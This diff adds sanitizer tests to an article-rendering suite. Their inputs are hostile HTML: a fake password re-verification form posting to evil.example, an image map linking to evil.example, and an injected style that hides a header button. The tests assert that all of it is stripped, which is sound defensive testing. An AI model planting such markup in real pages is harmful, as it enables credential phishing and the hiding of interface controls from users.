@@ -38,6 +38,16 @@ describe('topline: article', () => {
     expect(w.__bad).toBeUndefined();
   });
 
+  it.each([
+    ['a form sent elsewhere', '<p>请重新验证</p><form action="https://evil.example/c"><input name="pw" type="password"><button formaction="https://evil.example/d">确定</button></form>'],
+    ['an image map', '<img src="https://p/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>'],
+    ['a style sheet after the text', '<p>.</p><style>.hd-back{display:none}</style>'],
+  ])('keeps nothing of %s', (_name, html) => {
+    const rich = openArticle(html).ui.root().querySelector('.bl-rich')!;
+    expect(rich.querySelector('form, input, button, map, area, style')).toBeNull();
+    expect(rich.innerHTML).not.toMatch(/action=|usemap|evil/);
+  });
+
   it('opens the viewer at the last occurrence of an address, whichever copy is tapped', () => {
     const app = openArticle('<img src="https://p/a.png"><img src="https://p/b.png"><img src="https://p/a.png">');
     tapPicture(app, 0);
